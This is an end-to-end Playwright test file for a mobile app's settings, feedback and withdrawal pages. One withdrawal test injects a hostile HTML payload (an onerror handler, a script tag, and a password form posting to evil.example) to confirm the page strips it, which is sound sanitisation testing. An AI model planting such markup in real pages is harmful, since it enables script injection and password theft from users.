import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import Database from 'better-sqlite3';
import type { Locator, Page } from '@playwright/test';
import { appStore, expect, expectAccessible, pageUrl, pageWindow, readSmsCode, shot, test } from './fixtures';

/**
 * Each path serves twice: pageUrl turns it into an address to open, and pageWindow finds the
 * window showing that page.
 */
const SET = '/pages/plate/set/set';
const SAFE = '/pages/plate/set/account-safe';
const NICK = '/pages/plate/set/nick';
const FEEDBACK = '/pages/plate/set/feedback';
const TIXIAN = '/pages/plate/tixian/tixian';
const BIND = '/pages/plate/tixian/bind_alipay';

/**
 * Read at each call rather than on import. The cast only satisfies the type checker: with the
 * variable unset, join throws.
 */
const dataDir = () => process.env.E2E_DATA_DIR as string;

/** The reference server's database, opened beside the running server (WAL lets both work). */
function serverDb(readonly = true) {
  const db = new Database(join(dataDir(), 'vantoli.sqlite'), { readonly });
  // When the server holds a lock, a statement here waits up to five seconds for it instead of
  // failing at once with a busy error.
  db.pragma('busy_timeout = 5000');
  return db;
}

/**
 * Amounts are whole cents: 5000 is shown as 50.00. The change goes past the server's API, so a
 * page already open does not hear of it.
 */
function setBalance(phone: string, cents: number) {
  const db = serverDb(false);
  try {
    db.prepare('UPDATE users SET balance_cents = ? WHERE phone = ?').run(cents, phone);
  } finally {
    db.close();
  }
}

/**
 * The app store as the user centre leaves it (profile and configuration), handed over before the app loads:
 * these pages read the store and load neither themselves.
 */
async function seedStore(page: Page, token: string, config: Record<string, unknown> = {}) {
  const headers = { 'access-token': token };
  const info = (await (await page.request.get('/api/user/info', { headers })).json()).data;
  // The config argument is spread last, so a test can replace single keys of the server's
  // configuration, such as withdraw_desc, for this browser only. The server keeps its own values.
  const conf = { ...(await (await page.request.post('/api/app/config')).json()).data, ...config };
  // Init scripts run before the page's own scripts, so this has to be registered before goto. It
  // runs again on every later load of a document, where it would put the seeded profile back over
  // any change the app had stored.
  await page.addInitScript(
    ([i, c]) =>
      window.localStorage.setItem(
        'app_store_data',
        JSON.stringify({ userInfo: i, config: c, themeColors: c.subject_color }),
      ),
    [info, conf] as const,
  );
}

/** The settings page of a user whose profile the store holds, as the user centre leaves it. */
async function openSettings(page: Page, token: string): Promise<Locator> {
  await seedStore(page, token);
  await page.goto(pageUrl(SET));
  return pageWindow(page, SET);
}

const toast = (page: Page, text: string) => page.locator('.van-toast', { hasText: text });

/**
 * Returns the whole envelope, not just its data, so that a test can also check the code, for
 * example 401 once the account is gone.
 */
async function userInfo(page: Page, token: string) {
  return (await page.request.get('/api/user/info', { headers: { 'access-token': token } })).json();
}

/** A PNG of the current screen, clipped to a size (distinct sizes give distinct files). */
async function picture(page: Page, width: number, height: number): Promise<Buffer> {
  // With the css scale one CSS pixel becomes one image pixel, whatever the device's pixel ratio: a
  // clip of 300 x 200 gives a PNG of exactly that size.
  return page.screenshot({ clip: { x: 0, y: 0, width, height }, scale: 'css' });
}

async function pick(page: Page, trigger: Locator, files: Array<{ name: string; buffer: Buffer }>) {
  // The wait starts before the click and is awaited after it; started later, it could miss the
  // chooser the click opens.
  const chooser = page.waitForEvent('filechooser');
  await trigger.click();
  await (
    await chooser
  ).setFiles(files.map((f) => ({ name: f.name, mimeType: 'image/png', buffer: f.buffer })));
}

test.describe('settings and profile', () => {
  test('a new nickname shows at once, by keyboard; the avatar is cropped to 100 x 100', async ({
    page,
    freshUser,
  }) => {
    const set = await openSettings(page, freshUser.token);
    await expect(set.locator('[data-test="set-id"]')).toContainText(/ID\s*\d+/);
    await expectAccessible(page);
    await shot(page, 'set');

    // Focus and Enter instead of a click prove that the row works from the keyboard.
    await set.locator('[data-test="set-nick"]').focus();
    await page.keyboard.press('Enter');
    const nick = pageWindow(page, NICK);
    const input = nick.locator('[data-test="nick-input"] input');
    await expect(input).toBeFocused();
    await expectAccessible(page);
    await shot(page, 'nick');
    await input.fill('');
    // Enter in the field confirms: the server refuses an empty name and the page stays.
    await page.keyboard.press('Enter');
    await expect(toast(page, '昵称不能为空')).toBeVisible();
    await expect(input).toBeFocused();
    await expectAccessible(page);
    // Typed at the keyboard without focusing the field again, so this also relies on the refused
    // empty name having left the focus there.
    await page.keyboard.type('新名字_42');
    await page.keyboard.press('Tab'); // the clear button
    await page.keyboard.press('Tab');
    await expect(nick.locator('[data-test="nick-submit"]')).toBeFocused();
    await page.keyboard.press('Enter');
    await expect(toast(page, '修改成功')).toBeVisible();
    // The settings page under the nickname page must show the new name without a reload; the store
    // and the server are checked after it.
    await expect(set.locator('[data-test="set-nick"]')).toContainText('新名字_42');
    await expect(nick).toHaveCount(0);
    expect((await appStore(page))?.userInfo.name).toBe('新名字_42');
    expect((await userInfo(page, freshUser.token)).data.name).toBe('新名字_42');

    // Registered before the file is picked, because choosing it is enough to send the upload.
    const upload = page.waitForResponse((r) => r.url().endsWith('/api/user/avatar'));
    await pick(page, set.locator('[data-test="set-avatar"]'), [
      { name: 'me.png', buffer: await picture(page, 300, 200) },
    ]);
    expect((await (await upload).json()).code).toBe(200);
    const avatar = set.locator('[data-test="set-avatar"] img');
    await expect(avatar).toHaveAttribute('src', /\/api\/uploads\/avatar\/[0-9a-f]{32}\.jpg$/);
    // An image reports a natural size of 0 x 0 until it has loaded, hence the poll. The picture
    // sent was 300 x 200, so a square of 100 x 100 shows that it was cropped and scaled.
    await expect
      .poll(() => avatar.evaluate((img: HTMLImageElement) => [img.naturalWidth, img.naturalHeight]))
      .toEqual([100, 100]);
    expect((await appStore(page))?.userInfo.avatar).toBe(await avatar.getAttribute('src'));
    await shot(page, 'set-new-avatar');
  });

  test('the help centre and the service texts open in the web window, named and readable', async ({
    page,
    freshUser,
  }) => {
    const set = await openSettings(page, freshUser.token);
    const outwin = pageWindow(page, '/pages/plate/outwin/outwin');
    for (const [row, heading] of [
      ['帮助中心', '如何省钱'],
      ['服务协议', '服务协议'],
    ]) {
      // The name is matched exactly, so a row whose longer name merely contains this text is not
      // taken.
      await set.getByRole('button', { name: row, exact: true }).click();
      const frame = outwin.locator('iframe[data-test="content-view"]');
      await expect(frame).toHaveAttribute('title', row);
      await expect(outwin.frameLocator('iframe').getByText(heading).first()).toBeVisible();
      await expectAccessible(page);
      await shot(page, `outwin-${row}`);
      await page.goBack();
      // Both rows open the same kind of window. The first must be gone before the next round, or
      // the locator could still match the old frame.
      await expect(outwin).toHaveCount(0);
    }
  });

  test('the account and security page', async ({ page, freshUser }) => {
    await seedStore(page, freshUser.token);
    await page.goto(pageUrl(SAFE));
    const safe = pageWindow(page, SAFE);
    await expect(safe.locator('[data-test="safe-wechat"]')).toHaveText(/微信绑定\s*未绑定/);
    await expect(safe.locator('[data-test="safe-phone"]')).toHaveText('手机号');
    await expectAccessible(page);
    await shot(page, 'account-safe');
  });

  test('cancelling the account: refused while money is left, then done; the login fails afterwards', async ({
    page,
    freshUser,
  }) => {
    // A password, so that the login can be tried afterwards as the user would.
    const headers = { 'access-token': freshUser.token };
    // Taken before the code is asked for, so the code this request sends cannot be older than the
    // time given to readSmsCode.
    const since = Date.now();
    await page.request.post('/api/sms_code', { data: { type: 3, phone: freshUser.phone }, headers });
    const code = await readSmsCode(page.request, freshUser.phone, { type: 3, since });
    const changed = await page.request.post('/api/user/password', {
      data: { password: 'secret123', sms_code: code },
      headers,
    });
    expect((await changed.json()).code).toBe(200);
    // 10.00 in the account is what makes the server refuse the first confirmed attempt.
    setBalance(freshUser.phone, 1000);

    const set = await openSettings(page, freshUser.token);
    const cancel = set.locator('[data-test="set-cancel"]');
    // Collects every cancelling request the page sends, so the empty list after 取消 proves that
    // closing the dialog asked nothing of the server.
    const sent: string[] = [];
    page.on('request', (r) => r.url().endsWith('/api/user/unsubscribe') && sent.push(r.url()));

    await cancel.click();
    const dialog = page.getByRole('dialog');
    await expect(dialog).toContainText('注销账号');
    await expect(dialog).toContainText('注销账号后该账号将永久无法使用，您确定要注销账号？');
    await shot(page, 'set-cancel-dialog');
    await expectAccessible(page);
    await dialog.getByRole('button', { name: '取消' }).click();
    await expect(dialog).toBeHidden();
    expect(sent).toEqual([]);

    await cancel.click();
    await page.getByRole('dialog').getByRole('button', { name: '确定' }).click();
    await expect(toast(page, '请先提现')).toBeVisible();
    // The old token still answers with 200: the refusal left the account and its login intact.
    expect((await userInfo(page, freshUser.token)).code).toBe(200);

    // The same page is used again without a reload; only the balance in the database has changed.
    setBalance(freshUser.phone, 0);
    await cancel.click();
    await page.getByRole('dialog').getByRole('button', { name: '确定' }).click();
    await expect(page).toHaveURL(/#\/pages\/tabBar\/home\/home/);
    expect((await appStore(page))?.userInfo).toEqual({});
    // The token from before is now turned away, and the password login below must fail too and
    // hand out no new token.
    expect((await userInfo(page, freshUser.token)).code).toBe(401);
    const login = await page.request.post('/api/login', {
      data: { identity_type: 1, validate_type: 1, identifier: freshUser.phone, credential: 'secret123' },
    });
    expect((await login.json()).code).not.toBe(200);
    expect(login.headers()['access-token']).toBeUndefined();
  });
});

test.describe('feedback', () => {
  test('two photos arrive at the server as images[0] and images[1], in order', async ({
    page,
    freshUser,
  }) => {
    // The browser does not report a multipart body to the test: note the form's field names as sent.
    await page.addInitScript(() => {
      // Wraps fetch before the app loads and adds one list of field names for each FormData body,
      // then passes the call on unchanged. The names wait on window until the test reads them, so
      // the page must not be reloaded in between.
      const send = window.fetch;
      window.fetch = (input, init) => {
        if (init?.body instanceof FormData) ((window as any).__formKeys ??= []).push([...init.body.keys()]);
        return send(input, init);
      };
    });
    await (await openSettings(page, freshUser.token)).locator('[data-test="set-feedback"]').click();
    const fb = pageWindow(page, FEEDBACK);
    await expect(fb.locator('[data-test="feedback-kind"]')).toBeVisible();

    await fb.locator('[data-test="feedback-kind"]').click();
    const sheet = page.locator('.van-action-sheet');
    await expect(sheet).toBeVisible();
    // Lets the sheet finish sliding in before the screenshot and the contrast check.
    await page.waitForTimeout(400);
    await shot(page, 'feedback-kinds');
    await expectAccessible(page);
    await sheet.getByRole('button', { name: '优化建议' }).click();
    await expect(fb.locator('[data-test="feedback-kind"]')).toContainText('优化建议');
    await fb.locator('[data-test="feedback-description"]').fill('列表加载有点慢');
    // The description above has seven characters, so the counter reads 7 of 200.
    await expect(fb.locator('[data-test="feedback-count"]')).toHaveText('7/200');
    await fb.locator('[data-test="feedback-phone"]').fill('13911112222');

    const first = await picture(page, 120, 80);
    const second = await picture(page, 64, 64);
    // Both files go through one chooser, which needs an input that accepts several files;
    // Playwright refuses two files for a single one.
    await pick(page, fb.locator('[data-test="feedback-add"]'), [
      { name: 'a.png', buffer: first },
      { name: 'b.png', buffer: second },
    ]);
    await expect(fb.locator('[data-test="feedback-thumb"]')).toHaveCount(2);
    // Two photos do not fill the form: the add button must still be there.
    await expect(fb.locator('[data-test="feedback-add"]')).toBeVisible();
    await expectAccessible(page);
    await shot(page, 'feedback');

    const reply = page.waitForResponse((r) => r.url().endsWith('/api/user/feedback'));
    await fb.locator('[data-test="feedback-submit"]').click();
    expect((await (await reply).json()).code).toBe(200);
    // The outer list has one entry, so exactly one form was sent through fetch, and its fields
    // came in this order.
    expect(await page.evaluate(() => (window as any).__formKeys)).toEqual([
      ['type', 'phone', 'description', 'images[0]', 'images[1]'],
    ]);
    await expect(toast(page, '反馈成功')).toBeVisible();

    // Opened read-only: the row is found through the user's phone, since the test does not use the
    // user's id.
    const db = serverDb();
    const row = db
      .prepare(
        'SELECT f.type, f.phone, f.description, f.images FROM feedback f JOIN users u ON u.id = f.user_id WHERE u.phone = ?',
      )
      .get(freshUser.phone) as { type: number; phone: string; description: string; images: string };
    db.close();
    expect(row).toMatchObject({ type: 2, phone: '13911112222', description: '列表加载有点慢' });
    const stored = (JSON.parse(row.images) as string[]).map((p) =>
      readFileSync(join(dataDir(), 'uploads', p.replace('@api/uploads/', ''))),
    );
    // Compares bytes, so the photos must be stored unaltered. Only the first file may equal the
    // first picture, which together with the next check proves that the order was kept.
    expect(stored.map((b) => b.equals(first))).toEqual([true, false]);
    expect(stored[1].equals(second)).toBe(true);
  });
});

test.describe('withdrawal and payout account', () => {
  test('bind the payout account, then withdraw above and within the balance', async ({ page, freshUser }) => {
    setBalance(freshUser.phone, 5000);
    await seedStore(page, freshUser.token, {
      withdraw_desc:
        '<p><b>提现说明</b></p><p>1-3 个工作日到账</p><img src="x" onerror="window.__hit = 1"><script>window.__hit = 2</script>' +
        '<form action="https://evil.example/x"><input name="pw"><button>提交</button></form>',
    });
    await page.goto(pageUrl(TIXIAN));
    const tixian = pageWindow(page, TIXIAN);
    await expect(tixian.locator('[data-test="tixian-useable"]')).toHaveText(
      '当前可用金额\u00a050.00\u00a0元',
    );
    await expect(tixian.locator('[data-test="tixian-amount"] input')).toBeFocused();
    const rules = tixian.locator('[data-test="tixian-rules"]');
    await expect(rules).toContainText('1-3 个工作日到账');
    expect(
      await rules.evaluate((el) => [
        el.querySelectorAll('script, form, input, button').length,
        el.innerHTML.includes('onerror'),
      ]),
    ).toEqual([0, false]);
    expect(await page.evaluate(() => (window as any).__hit)).toBeUndefined();
    await expect(tixian.locator('[data-test="tixian-account"]')).toHaveText('绑定微信');
    await expectAccessible(page);
    await shot(page, 'tixian-unbound');

    await tixian.locator('[data-test="tixian-account"]').click();
    const bind = pageWindow(page, BIND);
    const masked = `${freshUser.phone.slice(0, 3)}****${freshUser.phone.slice(-4)}`;
    await expect(bind.locator('[data-test="bind-phone"]')).toHaveText(masked);
    await expect(bind.locator('[data-test="bind-name"]')).toBeFocused();
    await page.keyboard.type('张三');
    await page.keyboard.press('Tab');
    await page.keyboard.type('wx_zhang');
    await expectAccessible(page);
    await shot(page, 'bind-alipay-filled');
    const since = Date.now();
    await bind.locator('[data-test="bind-get-code"]').click();
    await expect(bind.locator('[data-test="bind-countdown"]')).toHaveText(/^(60|59)s重新获取$/);
    await bind
      .locator('[data-test="bind-code"]')
      .fill(await readSmsCode(page.request, freshUser.phone, { type: 4, since }));
    await expectAccessible(page);
    await shot(page, 'bind-alipay');
    await bind.locator('[data-test="bind-submit"]').click();
    await expect(bind).toHaveCount(0);
    await expect(tixian.locator('[data-test="tixian-account"]')).toHaveText(/张三\s*wx_zhang/);
    await shot(page, 'tixian-bound');

    const amount = tixian.locator('[data-test="tixian-amount"] input');
    await amount.fill('80');
    await amount.press('Enter'); // Enter in the field asks as "提现" does
    await expect(toast(page, '可提现余额不足')).toBeVisible();
    await expectAccessible(page);

    await amount.fill('20');
    await tixian.locator('[data-test="tixian-submit"]').click();
    await expect(toast(page, '提现申请已提交！请您耐心等待')).toBeVisible();
    const overview = await page.request.post('/api/user/earning_overview', {
      headers: { 'access-token': freshUser.token },
    });
    expect((await overview.json()).data.useable_amount).toBe('30.00');
  });
});
